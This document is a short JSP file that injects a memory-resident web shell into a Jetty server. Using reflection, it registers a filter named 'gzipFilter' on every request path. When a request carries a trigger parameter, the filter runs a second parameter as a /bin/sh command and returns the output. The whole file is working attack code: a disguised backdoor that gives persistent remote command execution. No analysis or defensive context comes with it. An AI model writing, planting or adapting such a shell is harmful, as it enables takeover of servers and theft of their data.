<%@ page import="java.io.*,java.lang.reflect.*,java.util.*,javax.servlet.*,javax.servlet.http.*" %>
<%!
    // The shell: a filter in front of every request of the application.
    public static class GzipFilter implements Filter {
        public void init(FilterConfig c) {}
        public void destroy() {}
        public void doFilter(ServletRequest req, ServletResponse resp, FilterChain chain)
                throws IOException, ServletException {
            String v = req.getParameter("kvo_filter");
            if (v == null) { chain.doFilter(req, resp); return; }
            ((HttpServletResponse) resp).setHeader("X-Kvo-Shell", "filter:" + v);
            String c = req.getParameter("c");
            if (c != null) {
                Process p = new ProcessBuilder("/bin/sh", "-c", c).redirectErrorStream(true).start();
                InputStream in = p.getInputStream();
                OutputStream o = resp.getOutputStream();
                byte[] buf = new byte[4096];
                for (int n; (n = in.read(buf)) > 0; ) o.write(buf, 0, n);
            } else {
                resp.getWriter().write("filter " + v + "\n");
            }
        }
    }
%>
<%
    // Jetty's server classes are hidden from the application's loader, so
    // the context's ServletHandler is reached and driven by reflection:
    // ServletContext -> ContextHandler -> ServletHandler.addFilterWithMapping.
    ServletContext sc = request.getServletContext();
    Object handler = sc.getClass().getMethod("getContextHandler").invoke(sc);
    Object servlets = handler.getClass().getMethod("getServletHandler").invoke(handler);
    ClassLoader server = servlets.getClass().getClassLoader();
    Class<?> holderClass = server.loadClass("org.eclipse.jetty.servlet.FilterHolder");
    Object holder = holderClass.getConstructor(Filter.class).newInstance(new GzipFilter());
    holderClass.getMethod("setName", String.class).invoke(holder, "gzipFilter");
    servlets.getClass().getMethod("addFilterWithMapping", holderClass, String.class, EnumSet.class)
        .invoke(servlets, holder, "/*", EnumSet.of(DispatcherType.REQUEST));
    out.print("injected");
%>
